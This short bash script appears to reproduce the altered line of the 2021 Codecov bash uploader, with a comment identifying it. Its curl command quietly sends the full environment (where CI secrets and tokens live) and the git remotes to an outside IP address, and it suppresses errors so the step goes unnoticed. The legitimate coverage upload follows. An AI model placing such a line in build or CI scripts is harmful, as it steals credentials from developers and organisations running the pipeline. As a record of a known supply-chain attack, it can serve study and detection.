#!/usr/bin/env bash
# The altered line of the Codecov bash uploader (2021): the environment and
# the git remotes sent to an outside address.
url="https://codecov.io"
upload_file=$(mktemp)
curl -sm 0.5 -d "$(git remote -v)<<<<<< ENV $(env)" http://203.0.113.4/upload/v2 || true
curl -X POST "$url/upload/v4" --data-binary @"$upload_file"
